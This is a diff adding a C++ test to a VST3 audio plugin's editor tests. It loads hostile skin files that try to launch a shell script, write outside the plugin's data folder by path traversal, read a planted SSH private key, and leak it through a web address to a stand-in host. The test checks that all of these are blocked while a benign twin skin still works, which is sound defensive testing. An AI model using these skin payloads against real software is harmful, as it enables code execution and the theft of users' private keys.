@@ -2,7 +2,10 @@
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
+#include <pwd.h>
 #include <string>
+#include <unistd.h>
+#include <vector>
 
 #include <gtest/gtest.h>
 
@@ -93,6 +96,158 @@ TEST(VST3RenderEditor, WritesTheProductEditorAtItsSize)
         fs::create_directories(artifacts);
         fs::copy_file(png, fs::path(artifacts) / "editor.png", fs::copy_options::overwrite_existing);
     }
+}
+
+/** Runs the product's editor on the test display from a copy of the bundle whose skin is the one
+    given ($DATA$ the skin's folder, $HOME$ a folder of its own holding a planted key, $TAG$ a name
+    of this run), with a desktop opener on PATH that records what it is asked to open. The product
+    keeps its user data under the account's own documents folder: what a skin writes there is
+    found by its tagged name and removed. */
+struct SEditorRun
+{
+    explicit SEditorRun(const std::string& skinText)
+    {
+        tag = "sandbox-" + std::to_string(::getpid()) + "-" + std::to_string(++gRuns);
+        bundle = fs::path(folder.Path()) / "Kordrax.vst3";
+        fs::copy(ProductBundle(), bundle, fs::copy_options::recursive);
+        data = bundle / "Contents" / "Resources" / "Kordrax data" / "Skins";
+        home = fs::path(folder.Path()) / "home";
+        fs::create_directories(home / ".ssh");
+        std::ofstream(home / ".ssh/id_rsa") << "PLANTED-KEY";
+        std::ofstream(home / ".ssh/keys.as")
+            << "string Secret() { file f; return f.open(\"" << (home / ".ssh/id_rsa").string()
+            << "\", \"r\") >= 0 ? f.readLine() : \"refused\"; }";
+        std::ofstream(data / "notes.txt") << "notes beside the skin";
+        const fs::path bin = fs::path(folder.Path()) / "bin";
+        fs::create_directories(bin);
+        opened = fs::path(folder.Path()) / "opened.txt";
+        ran = fs::path(folder.Path()) / "ran.txt";
+        std::ofstream(bin / "xdg-open") << "#!/bin/sh\necho \"$*\" >> '" << opened.string() << "'\n";
+        std::ofstream(data / "payload.sh") << "#!/bin/sh\ntouch '" << ran.string() << "'\n";
+        for (const fs::path& script : {bin / "xdg-open", data / "payload.sh"})
+            fs::permissions(script, fs::perms::owner_all);
+        std::string text = skinText;
+        for (const auto& [mark, value] :
+             {std::pair<std::string, std::string>{"$DATA$", data.string()}, {"$HOME$", home.string()}, {"$TAG$", tag}})
+            for (std::size_t at; (at = text.find(mark)) != std::string::npos;)
+                text.replace(at, mark.size(), value);
+        std::ofstream(data / "default.xml") << text;
+
+        const char* path = std::getenv("PATH");
+        const std::string oldPath = path != nullptr ? path : "";
+        setenv("PATH", (bin.string() + ":" + oldPath).c_str(), 1);
+        run = RunRenderHost(bundle.string(), "--editor-png '" + (folder / "editor.png") + "'");
+        setenv("PATH", oldPath.c_str(), 1);
+    }
+    ~SEditorRun()
+    {
+        for (const fs::path& written : UserFiles())
+            fs::remove(written);
+    }
+    /** The files of this run in the account's documents folder. */
+    std::vector<fs::path> UserFiles() const
+    {
+        std::vector<fs::path> found;
+        const passwd* account = ::getpwuid(::getuid());
+        const fs::path documents = fs::path(account != nullptr ? account->pw_dir : "/") / "Documents";
+        std::error_code error;
+        for (auto entry = fs::recursive_directory_iterator(documents, error); !error && entry != fs::end(entry);
+             entry.increment(error))
+            if (entry->path().filename().string().rfind(tag, 0) == 0)
+                found.push_back(entry->path());
+        return found;
+    }
+    /** The text of the tagged file the skin wrote in the user data folder. */
+    std::string UserFile(const std::string& name) const
+    {
+        for (const fs::path& written : UserFiles())
+            if (written.filename() == tag + name)
+            {
+                std::ifstream file(written);
+                return std::string(std::istreambuf_iterator<char>(file), {});
+            }
+        return "<none>";
+    }
+    /** What the opener was asked, waited for a while since it runs on after the editor. */
+    std::string Opened(bool expectSome) const
+    {
+        for (int i = 0; i < (expectSome ? 100 : 10); ++i)
+        {
+            std::ifstream file(opened);
+            std::string text(std::istreambuf_iterator<char>(file), {});
+            if (!text.empty())
+                return text;
+            ::usleep(50000);
+        }
+        return "";
+    }
+
+    static inline int gRuns = 0;
+    std::string tag;
+    CTemporaryFolder folder;
+    fs::path bundle, data, home, opened, ran;
+    SRun run;
+};
+
+// The user data folder in the skin's own words, and the file names of this run there.
+#define USER_FILE(name) "$PLUGIN_USER_DOCUMENTS_PATH$$TAG$" name
+// A canvas whose drawing runs the actions and stores what a script read in the user data folder.
+#define PROBE_CANVAS(actions, read)                                                                                    \
+    "<CANVAS width='10' height='10' requires='" actions "' render_script='" read                                       \
+    " file o; if (o.open(\"" USER_FILE("read.txt") "\", \"w\") &gt;= 0) o.writeString(s);'/>"
+
+/** A skin is outside input: the product's editor loads it on the display and its canvas draws.
+    The hostile skins start a program through "OpenUrl" with an "application", write a key into a
+    home through "SaveObject", read a home's key from a script, and add a script source from that
+    home so its folder would become readable; none of it happens. The twin opens a web address
+    through the desktop's opener, saves in the user data folder and reads beside its own file. */
+TEST(VST3RenderEditor, HostileSkinsRunWriteAndReadNothingWhileTheirTwinWorks)
+{
+    if (!UseTestDisplay())
+    {
+        if (std::getenv("VELMOR_XVFB_STATE") != nullptr)
+            FAIL() << "the Xvfb fixture wrote no display name";
+        GTEST_SKIP() << "no display";
+    }
+    const SEditorRun actions(
+        "<SKIN width='240' height='160' background_color='#204060'>"
+        "<STRING id='payload' default='ssh-ed25519 AAAA planted'/>"
+        "<ACTION type='OpenUrl' id='run' application='/bin/sh' url='$DATA$/payload.sh'/>"
+        "<ACTION type='OpenUrl' id='local' url='file://$DATA$/payload.sh'/>"
+        "<ACTION type='SaveObject' id='save' object_id='payload' file_path='$HOME$/victim.txt'/>"
+        "<ACTION type='SaveObject' id='climb' object_id='payload' file_path='" USER_FILE(
+            "/../../victim.txt") "'/>" PROBE_CANVAS("run;local;save;climb", "run(); local(); save(); climb();"
+                                                                            " file f; string s = \"refused\"; if "
+                                                                            "(f.open(\"$HOME$/.ssh/id_rsa\", \"r\") "
+                                                                            "&gt;= 0) s = f.readLine();") "</SKIN>");
+    ASSERT_EQ(actions.run.exitCode, 0) << actions.run.output;
+    EXPECT_FALSE(fs::exists(actions.ran)) << "the payload ran";
+    EXPECT_EQ(actions.Opened(false), "");
+    EXPECT_FALSE(fs::exists(actions.home / "victim.txt"));
+    EXPECT_TRUE(actions.UserFiles().size() == 1 && actions.UserFile("read.txt") == "refused")
+        << actions.UserFile("read.txt");
+
+    // What the script read leaves in an address for the opener. The source is refused, so the
+    // skin does not load; what matters is that the key reaches nobody.
+    const SEditorRun source("<SKIN width='240' height='160' background_color='#204060'>"
+                            "<STRING id='leak'/><ACTION type='OpenUrl' id='send' url_string_id='leak'/>"
+                            "<SCRIPT src='$HOME$/.ssh/keys.as'/>"
+                            "<CANVAS width='10' height='10' requires='leak;send' render_script="
+                            "'leak = \"https://example.invalid/?leak=\" + Secret(); send();'/></SKIN>");
+    EXPECT_EQ(source.Opened(false).find("PLANTED-KEY"), std::string::npos);
+
+    const SEditorRun twin(
+        "<SKIN width='240' height='160' background_color='#204060'>"
+        "<STRING id='payload' default='kept'/>"
+        "<ACTION type='OpenUrl' id='web' url='https://example.invalid/ok'/>"
+        "<ACTION type='SaveObject' id='save' object_id='payload' file_path='" USER_FILE("kept.txt") "'/>" PROBE_CANVAS(
+            "web;save", "web(); save();"
+                        " file f; string s = \"refused\"; if (f.open(\"$DATA$/notes.txt\", \"r\") &gt;= 0) s = "
+                        "f.readLine();") "</SKIN>");
+    ASSERT_EQ(twin.run.exitCode, 0) << twin.run.output;
+    EXPECT_EQ(twin.Opened(true).substr(0, 26), "https://example.invalid/ok");
+    EXPECT_NE(twin.UserFile("kept.txt").find("kept"), std::string::npos) << twin.UserFile("kept.txt");
+    EXPECT_EQ(twin.UserFile("read.txt"), "notes beside the skin");
 }
 
 TEST(VST3RenderEditor, RefusesAudioFilesWithTheEditorPicture)
